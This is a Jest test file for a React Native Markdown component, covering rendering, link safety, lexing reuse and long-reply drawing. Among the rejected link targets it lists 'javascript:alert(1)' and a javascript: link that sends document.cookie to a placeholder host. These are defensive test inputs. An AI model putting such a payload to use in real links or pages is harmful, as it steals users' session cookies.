import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import { StyleSheet, View, type TextStyle } from 'react-native';

import { openUrl } from '../platform/browser';
import { endSession } from '../service/session';
import { c } from '../ui/theme';
import { setText } from '../platform/clipboard';
import { Markdown, block } from './Markdown';

jest.mock('../platform/browser', () => ({ openUrl: jest.fn(() => Promise.resolve()) }));
jest.mock('../platform/clipboard', () => ({ setText: jest.fn() }));

// The sources the lexer is handed, and a switch that makes it fail.
const mockLexed: string[] = [];
let mockBroken = false;
// Jest lifts this call above the imports and lets its factory name outer variables only if they
// begin with "mock". Both are read when blockTokens runs, not when the factory does, so they are
// set by then.
jest.mock('marked', () => {
  const actual = jest.requireActual('marked');
  class Recording extends actual.Lexer {
    /**
     * Throws before recording, so a failed lexing leaves no entry. Marked also calls this method
     * for the contents of quotes and list items, which would add entries of their own; the tests
     * that compare the log therefore use texts with neither.
     */
    blockTokens(src: string, ...rest: unknown[]) {
      if (mockBroken) throw new Error('broken');
      mockLexed.push(src);
      return super.blockTokens(src, ...rest);
    }
  }
  return { ...actual, Lexer: Recording };
});

const setTextMock = setText as jest.MockedFunction<typeof setText>;
const openUrlMock = openUrl as jest.MockedFunction<typeof openUrl>;

const styleOf = (node: { props: { style?: unknown } }): TextStyle =>
  StyleSheet.flatten(node.props.style as TextStyle) ?? {};
const show = (text: string) => render(<Markdown text={text} />);

// The lexer is warmed once the app is idle after the module loads: let that pass first, so that
// it does not count as the lexing of a test.
beforeAll(async () => {
  // Looks every 50 ms, for at most 3000 ms, and stops at the first recorded source. If none comes,
  // the tests start anyway.
  for (let waited = 0; mockLexed.length === 0 && waited < 3000; waited += 50)
    await new Promise((resolve) => setTimeout(resolve, 50));
  mockLexed.length = 0;
});

// Without clearing the call counts, a link opened in one test would break a later check that
// nothing was opened.
afterEach(() => {
  mockBroken = false;
  mockLexed.length = 0;
  jest.restoreAllMocks();
  jest.clearAllMocks();
});

describe('headings', () => {
  it('shows levels 1 and 2 large and levels 3 to 6 as bold body text, all as headers', async () => {
    await show('# Um\n\n## Dois\n\n### Três\n\n###### Seis');
    expect(screen.getAllByRole('header')).toHaveLength(4);
    for (const name of ['Um', 'Dois']) {
      expect(styleOf(screen.getByRole('header', { name }))).toMatchObject({
        fontSize: 19,
        fontWeight: '700',
      });
    }
    for (const name of ['Três', 'Seis']) {
      expect(styleOf(screen.getByRole('header', { name }))).toMatchObject({
        fontSize: 15.5,
        fontWeight: '700',
      });
    }
  });

  // The token is built by hand because marked gives a heading a depth from 1 to 6; neither value
  // here can come from a text.
  it.each([[undefined], [0]])('counts a depth of %p as level 1', async (depth) => {
    await render(<View>{block({ type: 'heading', raw: 'Título', text: 'Título', depth }, 0)}</View>);
    expect(styleOf(screen.getByRole('header', { name: 'Título' })).fontSize).toBe(19);
  });
});

describe('lists', () => {
  // The pattern takes in the whole text of a node, so item texts such as "a" are left out and the
  // markers come back in the order drawn.
  const markers = () => screen.getAllByText(/^(\d+\.|•)$/).map((node) => node.props.children);

  // Numbering follows the first number of the list, so 3 gives 3, 4, 5. A first number of 0 is the
  // exception: it counts as 1, and the list reads 1, 2.
  it.each([
    ['starting at 3', '3. a\n4. b\n5. c', ['3.', '4.', '5.']],
    ['starting at 0', '0. a\n1. b', ['1.', '2.']],
    ['bulleted', '- a\n- b', ['•', '•']],
  ])('numbers a list %s', async (_case, text, expected) => {
    await show(text);
    expect(markers()).toEqual(expected);
    expect(screen.getByText('a')).toBeTruthy();
  });

  // Marked gives an empty start to bulleted lists; here it is paired with an ordered one, as are a
  // start that is absent and one that is no number.
  it.each([[''], [undefined], ['x']])('counts a first number of %p as 1', async (start) => {
    const item = (text: string) => ({
      type: 'list_item',
      raw: text,
      tokens: [{ type: 'text', raw: text, text }],
    });
    const list = { type: 'list', raw: '', ordered: true, start, items: [item('a'), item('b')] };
    await render(<View>{block(list, 0)}</View>);
    expect(markers()).toEqual(['1.', '2.']);
  });

  it('draws the box of a task item as its marker', async () => {
    await show('- [ ] comprar\n- [x] pagar');
    expect(screen.getByText('☐')).toBeTruthy();
    expect(screen.getByText('☑')).toBeTruthy();
    expect(screen.getByText('comprar')).toBeTruthy();
    // No bracket may be left in any text: the source "[ ]" has to be consumed, not shown beside
    // the box.
    expect(screen.queryByText(/\[/)).toBeNull();
  });
});

describe('tables', () => {
  it('shows a table without body rows as its bold header row, scrolling sideways', async () => {
    await show('| Nome | Estado |\n|---|---|');
    const name = screen.getByText('Nome');
    const state = screen.getByText('Estado');
    // Sharing a parent puts both cells in one row, and that row has to be the sole child of its
    // own parent, so no empty body row is drawn.
    expect(name.parent).toBe(state.parent);
    expect(name.parent!.parent!.children).toHaveLength(1);
    for (const cell of [name, state]) {
      const style = styleOf(cell);
      expect(style.fontWeight).toBe('700');
      expect(style.width).toBeGreaterThanOrEqual(100);
      expect(style.width).toBeLessThanOrEqual(230);
    }
    const [scroll] = screen.container.queryAll((node) => node.type === 'RCTScrollView');
    expect(scroll.props.horizontal).toBe(true);
  });

  // A cell of 200 characters would be far wider than the limit, so its width is exactly the upper
  // bound of 230. Bold in a body cell comes from its own markup, not from the row.
  it('keeps body cells plain and within the widest cell', async () => {
    await show(`| a | b |\n|---|---|\n| ${'x'.repeat(200)} | **forte** |`);
    const long = styleOf(screen.getByText('x'.repeat(200)));
    expect(long.width).toBe(230);
    expect(long.fontWeight).toBeUndefined();
    expect(styleOf(screen.getByText('forte')).fontWeight).toBe('700');
  });
});

describe('code blocks', () => {
  // Only the first word of the info string becomes the caption: `ts title="x.ts" extra` gives
  // "ts".
  it.each([
    ['without an info string', '```\nlet a = 1;\n```', 'Código'],
    ['with a language and further words', '```ts title="x.ts" extra\nlet a = 1;\n```', 'ts'],
  ])('are captioned %s', async (_case, text, caption) => {
    await show(text);
    expect(screen.getByText(caption)).toBeTruthy();
    expect(styleOf(screen.getByText('let a = 1;')).fontFamily).toBe('monospace');
  });

  it('copies the code without the fences and reports what the clipboard said', async () => {
    // One answer is used up per press, in this order: placed, failed, not placed. The label
    // changes to "Copiado", keeps that through the failure, and returns to "Copiar" when the
    // clipboard reports false.
    setTextMock
      .mockResolvedValueOnce(true)
      .mockRejectedValueOnce(new Error('x'))
      .mockResolvedValueOnce(false);
    await show('```js\nconst a = 1;\nconst b = 2;\n```');
    const copy = screen.getByRole('button', { name: 'Copiar código' });
    expect(within(copy).getByText('Copiar')).toBeTruthy();
    // A touch target of at least 40 by 64, in the raised bar of the block.
    expect(styleOf(copy).minHeight).toBeGreaterThanOrEqual(40);
    expect(styleOf(copy).minWidth).toBeGreaterThanOrEqual(64);
    expect(styleOf(copy.parent!).backgroundColor).toBe(c.raised);

    await fireEvent.press(copy);
    // Neither the fences nor the line break before the closing one belong to what is copied.
    expect(setTextMock).toHaveBeenLastCalledWith('const a = 1;\nconst b = 2;');
    expect(await within(copy).findByText('Copiado')).toBeTruthy();

    await fireEvent.press(copy); // a failed write changes nothing
    expect(within(copy).getByText('Copiado')).toBeTruthy();

    await fireEvent.press(copy); // not placed
    expect(await within(copy).findByText('Copiar')).toBeTruthy();
    expect(setTextMock).toHaveBeenCalledTimes(3);
  });
});

describe('links', () => {
  // The scheme is recognised in any mix of upper and lower case, and the address is handed on
  // exactly as written, not lowercased.
  it.each([['HTTPS://Exemplo.com/a'], ['http://exemplo.com'], ['hTTp://exemplo.com']])(
    'open %s in the browser',
    async (href) => {
      await show(`Veja [o site](${href}).`);
      const link = screen.getByRole('link', { name: 'o site' });
      expect(styleOf(link).textDecorationLine).toBe('underline');
      await fireEvent.press(link);
      expect(openUrlMock).toHaveBeenCalledWith(href);
    },
  );

  it('ignores a failure to open', async () => {
    openUrlMock.mockRejectedValueOnce(new Error('no browser'));
    await show('[site](https://exemplo.com)');
    await fireEvent.press(screen.getByRole('link', { name: 'site' }));
    expect(screen.getByText('site')).toBeTruthy();
  });

  it.each([
    ['mailto:ana@exemplo.com'],
    ['/docs/ajuda'],
    ['ajuda.md'],
    ['javascript:alert(1)'],
    ["javascript:fetch('https://exemplo.com/?c='+document.cookie)"],
    ['data:text/html,https://exemplo.com'],
    ['xhttps://exemplo.com'],
    ['ftp://exemplo.com'],
  ])('to %s shows its text and does nothing', async (href) => {
    await show(`[destino](${href})`);
    expect(screen.queryByRole('link')).toBeNull();
    await fireEvent.press(screen.getByText('destino'));
    expect(openUrlMock).not.toHaveBeenCalled();
  });
});

describe('inline kinds and text', () => {
  it('shows bold, italic, code, struck-through text and line breaks', async () => {
    await show('**forte** *leve* ~~riscado~~ `a < b` linha  \nseguinte');
    expect(styleOf(screen.getByText('forte')).fontWeight).toBe('700');
    expect(styleOf(screen.getByText('leve')).fontStyle).toBe('italic');
    expect(styleOf(screen.getByText('a < b'))).toMatchObject({ fontFamily: 'monospace', fontSize: 14 });
    expect(styleOf(screen.getByText('riscado')).textDecorationLine).toBe('line-through');
    // Two spaces before the line end make a hard break. It has to appear as a newline inside one
    // string with the words around it, not as a separate block.
    expect(screen.getByText('forte').parent!.children).toEqual(expect.arrayContaining([' linha\nseguinte']));
  });

  it('shows raw HTML as its text', async () => {
    await show('<div onclick="x()">caixa</div>\n\nTexto com <b>negrito</b>.');
    expect(screen.getByText('<div onclick="x()">caixa</div>')).toBeTruthy();
    expect(screen.getByText('Texto com <b>negrito</b>.')).toBeTruthy();
  });

  it('shows quotes and rules with their content, drawn in the line colour', async () => {
    await show('> citado\n\n---\n\nfim');
    const quote = styleOf(screen.getByText('citado').parent!);
    expect(quote.borderLeftWidth).toBeGreaterThan(0);
    expect(quote.borderLeftColor).toBe(c.line);
    expect(screen.getByText('fim')).toBeTruthy();
    // Just the quote and the last paragraph hold text; the rule between them is an empty view.
    expect(screen.getAllByText(/./)).toHaveLength(2);
    // quote, rule, paragraph, 8 apart
    const stack = screen.getByText('fim').parent!;
    expect(styleOf(stack).gap).toBe(8);
    expect(styleOf(stack.children[1] as never)).toMatchObject({ height: 1, backgroundColor: c.line });
  });

  it('draws the table rules in the line colour', async () => {
    await show('| a |\n|---|\n| b |');
    for (const cell of ['a', 'b']) expect(styleOf(screen.getByText(cell)).borderColor).toBe(c.line);
  });

  it('makes every block selectable, in the body style', async () => {
    await show('# T\n\nParágrafo\n\n- item');
    for (const text of ['T', 'Parágrafo', 'item']) expect(screen.getByText(text).props.selectable).toBe(true);
    for (const text of ['Parágrafo', 'item']) {
      expect(styleOf(screen.getByText(text))).toMatchObject({
        fontSize: 15.5,
        lineHeight: 23,
        color: c.text,
      });
    }
    expect(styleOf(screen.getByText('•')).minWidth).toBeGreaterThanOrEqual(24);
  });
});

describe('lexing', () => {
  // Each test shows texts of its own: the lexed tokens of a text are shared by every view of it.
  const unique = () => `Olá **mundo** ${Math.random()}`;

  it('lexes again only when the text changes', async () => {
    const text = unique();
    await show(text);
    expect(mockLexed).toEqual([text]);
    // Builds an equal string anew, so the unchanged count shows that the content of the text
    // decides.
    await screen.rerender(<Markdown text={(' ' + text).slice(1)} />);
    expect(mockLexed).toHaveLength(1);
    await screen.rerender(<Markdown text="Tchau" />);
    expect(mockLexed).toEqual([text, 'Tchau']);
    expect(screen.getByText('Tchau')).toBeTruthy();
  });

  // The last block may still be growing, so it is lexed again together with what arrived:
  // "Segundo" is taken up once more, while the heading and the first paragraph keep their tokens.
  // The second view has the same full text and adds nothing to the log.
  it('lexes a growing reply from its last block on, and a second view of it not at all', async () => {
    const start = `# Resposta ${Math.random()}\n\nPrimeiro parágrafo.\n\nSegundo`;
    await show(start);
    await screen.rerender(<Markdown text={`${start} parágrafo, **agora** maior.`} />);
    expect(mockLexed).toEqual([start, 'Segundo parágrafo, **agora** maior.']);
    expect(screen.getByText('agora')).toBeTruthy();
    expect(screen.getByRole('header')).toBeTruthy();

    await render(<Markdown text={`${start} parágrafo, **agora** maior.`} />);
    expect(mockLexed).toHaveLength(2);
  });

  // Without the end of the session the second view would reuse the tokens and the log would hold
  // the text once.
  it('forgets the replies it lexed when the session ends', async () => {
    const text = unique();
    await show(text);
    endSession({ email: 'ana@exemplo.com', reason: 'signOut' });
    await render(<Markdown text={text} />);
    expect(mockLexed).toEqual([text, text]);
  });

  it('shows the whole text as one plain paragraph when the lexer fails', async () => {
    mockBroken = true;
    await show('# não\n\n**lexado**');
    expect(screen.getByText('# não\n\n**lexado**')).toBeTruthy();
    expect(screen.queryByRole('header')).toBeNull();
  });
});

describe('bounded replies', () => {
  // The long paragraph has 3000 × 10 − 1 = 29,999 characters. Joining the pieces must give it back
  // exactly, so no character may be lost or repeated at a cut. The bold word in the paragraph
  // before it shows that the limit applies to a block, not to the whole reply.
  it('shows a paragraph too long to parse as its plain text, in selectable pieces', async () => {
    const long = 'my_var _x '.repeat(3000).trim();
    await show(`Antes **forte**\n\n${long}`);
    const pieces = screen.getAllByText(/^my_var/);
    expect(pieces.length).toBeGreaterThan(1);
    expect(pieces.map((piece) => piece.props.children).join('')).toBe(long);
    for (const piece of pieces) expect(piece.props.selectable).toBe(true);
    expect(styleOf(screen.getByText('forte')).fontWeight).toBe('700');
  });

  it('draws a 2,000-level nested list without following every level', async () => {
    await show('- '.repeat(2000) + 'fundo');
    // A pattern is used because the text may stand together with markers of levels that were not
    // followed.
    expect(screen.getByText(/fundo/)).toBeTruthy();
    expect(screen.queryAllByText('•').length).toBeLessThan(20);
  });
});

describe('sideways scrolling', () => {
  // Climbs to the nearest ancestor that listens for scrolling, since the event has to reach the
  // scroll view and not the text inside it.
  const scrollOf = (inner: ReturnType<typeof screen.getByText>) => {
    let node = inner.parent;
    while (node && !node.props.onScroll) node = node.parent;
    return node!;
  };
  // Content 1000 wide in a window of 300 can scroll by 700 at most. At 300 there are 300 hidden on
  // the left and 400 on the right; at 700 nothing is hidden on the right.
  const scrolled = (x: number) => ({
    nativeEvent: {
      contentOffset: { x, y: 0 },
      contentSize: { width: 1000, height: 80 },
      layoutMeasurement: { width: 300, height: 80 },
    },
  });
  const wideTable = `| ${'Coluna | '.repeat(8)}\n|${'---|'.repeat(8)}\n| ${'1 | '.repeat(8)}`;
  const longCode = '```\n' + 'const muitoLonga = 1; '.repeat(8) + '\n```';

  // No size is reported before the first scroll event, so the right fade has to show without one.
  // Its gradient runs from a fully transparent colour to an opaque one.
  it.each([
    ['a wide table', wideTable, 'Coluna'],
    ['a long code line', longCode, 'const muitoLonga = 1; '.repeat(8)],
  ])('fades %s at the clipped edge, and at the other once scrolled', async (_name, text, inside) => {
    await show(text);
    // Android draws the fade with its experimental gradient style, into the background colour.
    expect(styleOf(screen.getByTestId('fade-right'))).toMatchObject({
      position: 'absolute',
      right: 0,
      experimental_backgroundImage: expect.stringMatching(
        /^linear-gradient\(to right, #[0-9a-f]{6}00, #[0-9a-f]{6}\)$/,
      ),
    });
    expect(screen.queryByTestId('fade-left')).toBeNull();
    const scroll = scrollOf(screen.getAllByText(inside)[0]);

    await fireEvent.scroll(scroll, scrolled(300));
    expect(screen.getByTestId('fade-left')).toBeTruthy();
    expect(screen.getByTestId('fade-right')).toBeTruthy();

    await fireEvent.scroll(scroll, scrolled(700));
    expect(screen.getByTestId('fade-left')).toBeTruthy();
    expect(screen.queryByTestId('fade-right')).toBeNull();
  });

  it.each([
    ['a narrow table', '| a | b |\n|---|---|\n| 1 | 2 |'],
    ['short code', '```\nok\n```'],
  ])('shows no fade for %s, which fits', async (_name, text) => {
    await show(text);
    expect(screen.queryByTestId('fade-right')).toBeNull();
    expect(screen.queryByTestId('fade-left')).toBeNull();
  });
});

describe('long replies', () => {
  // 150 paragraphs and the blank lines between them: well over three groups of blocks.
  const paragraphs = Array.from({ length: 150 }, (_, i) => `Parágrafo número ${i + 1}.`);
  const reply = paragraphs.join('\n\n');
  // Gives the paragraphs in the order of the tree, so comparing with the full list also catches
  // one that is repeated or out of place.
  const drawn = () => screen.queryAllByText(/^Parágrafo número \d+\.$/).map((node) => node.props.children);

  // Every step draws a few groups and asks for the next frame: run the frames until none is asked for.
  const frames = async () => {
    // A round runs the timers now pending; those they ask for wait for the next round. The limit
    // of 50 keeps a drawing that never settles from hanging the test.
    for (let step = 0; step < 50 && jest.getTimerCount() > 0; step++)
      await act(() => jest.runOnlyPendingTimers());
  };

  // Has to come before the text is rendered: with the clock held, the first frame does not pass by
  // itself and the half-drawn state can be read.
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('draws its start and end at once, and the blocks between after the first frame, each once and in order', async () => {
    await show(reply);
    const first = drawn();
    expect(first).toContain(paragraphs[0]);
    // Short blocks still fill the first screen: 40 one-line paragraphs are taller than a phone's.
    expect(first).toEqual(expect.arrayContaining(paragraphs.slice(0, 40)));
    expect(first).toContain(paragraphs[149]);
    expect(first).not.toContain(paragraphs[75]);
    expect(first.length).toBeLessThan(100);

    await frames();
    expect(drawn()).toEqual(paragraphs);
  });

  it('draws what arrives while the middle is still to come, and then all of it', async () => {
    await show(reply);
    const more = `${reply}\n\nParágrafo número 151.`;
    // The text grows before any frame has run, so the new paragraph must join the drawn end while
    // the middle is still left out.
    await screen.rerender(<Markdown text={more} />);
    expect(drawn()).toContain('Parágrafo número 151.');
    expect(drawn()).toContain(paragraphs[149]);

    await frames();
    expect(drawn()).toEqual([...paragraphs, 'Parágrafo número 151.']);
  });

  // No frames are run here: all 150 paragraphs must be there straight after the change, unlike a
  // reply that is long when first shown.
  it('draws a reply that grew from the empty text whole at every step', async () => {
    await show('');
    await screen.rerender(<Markdown text={reply} />);
    expect(drawn()).toEqual(paragraphs);
  });
});
